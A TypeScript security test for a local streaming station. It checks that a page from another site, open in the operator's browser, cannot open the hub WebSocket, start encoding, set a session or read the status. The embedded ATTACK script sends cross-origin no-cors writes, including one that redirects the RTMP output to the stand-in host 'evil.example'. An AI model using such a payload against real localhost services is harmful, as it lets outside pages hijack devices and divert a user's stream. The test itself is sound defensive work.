/*
 * Plays a page of another origin, served from a second loopback port, that tries to drive a
 * running station from inside the operator's browser. It opens the hub socket, posts three writes
 * as simple requests and reads the status, then hands back what each attempt saw. Afterwards the
 * test asks the station directly, so the verdict rests on the station's own state as well as on
 * what the browser reported.
 */
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { test } from 'node:test';
import { launchBrowser } from '../helpers/browser';
import { ask } from '../helpers/net';
import { startStation } from '../helpers/station';

// Plain JavaScript, run as the other site's page would run it.
const ATTACK = `async (port) => {
  const hub = await new Promise((done) => {
    const seen = [];
    const ws = new WebSocket('ws://127.0.0.1:' + port + '/ws');
    ws.onopen = () => {
      seen.push('open');
      ws.send(JSON.stringify({ type: 'hello', role: 'desk' }));
    };
    ws.onmessage = (event) => seen.push(String(event.data));
    ws.onerror = () => seen.push('error');
    ws.onclose = () => done(seen);
    setTimeout(() => done(seen), 3000);
  });
  // Simple requests need no preflight: the browser sends them and only hides the answer.
  const sent = [];
  for (const [path, body] of [
    ['/api/encode/start', { hls: true }],
    ['/api/session', { stolen: true }],
    ['/api/destinos', { rtmp: 'rtmp://evil.example/live/x' }],
  ]) {
    sent.push(await fetch('http://127.0.0.1:' + port + path, { method: 'POST', mode: 'no-cors', body: JSON.stringify(body) })
      .then(() => 'sent', () => 'failed'));
  }
  const status = await fetch('http://127.0.0.1:' + port + '/api/status').then((answer) => answer.text(), () => 'unreadable');
  return { hub, sent, status };
}`;

test('a page of another site open in the operator browser gets no PIN and drives nothing', {
  timeout: 60_000,
}, async (t) => {
  const station = await startStation();
  // The other site: any page the operator happens to have open, on this very machine.
  const site = createServer((_req, res) => {
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end('<!doctype html><title>otra</title>');
  });
  // Port 0 lets the system pick a free port, so the address can be read only once listening has
  // begun.
  await new Promise<void>((done) => site.listen(0, '127.0.0.1', done));
  t.after(() => site.close());
  const sitePort = (site.address() as AddressInfo).port;

  const browser = await launchBrowser();
  const page = await browser.newPage();
  await page.goto(`http://127.0.0.1:${sitePort}/`);
  // The string holds a function expression: in parentheses and called with the port, it makes
  // evaluate wait for the object it returns. The cast checks nothing at run time.
  const attempt = (await page.evaluate(`(${ATTACK})(${station.port})`)) as {
    hub: string[];
    sent: string[];
    status: string;
  };

  assert.ok(!attempt.hub.some((message) => message.includes('"pin"')), JSON.stringify(attempt.hub));
  assert.ok(!attempt.hub.includes('open'), 'the hub refused the upgrade');
  // The browser did send the writes: it is the station that refused them.
  assert.deepEqual(attempt.sent, ['sent', 'sent', 'sent']);
  assert.equal(attempt.status, 'unreadable');
  // These requests leave from Node, where no same-origin rule hides an answer, so they show
  // whether any of the three writes took effect.
  const status = JSON.parse((await ask(station.port, { path: '/api/status' })).text);
  assert.equal(status.encode.wantOn, false);
  assert.equal(status.encode.dest.rtmp, '');
  assert.equal(JSON.parse((await ask(station.port, { path: '/api/session' })).text), null);
});
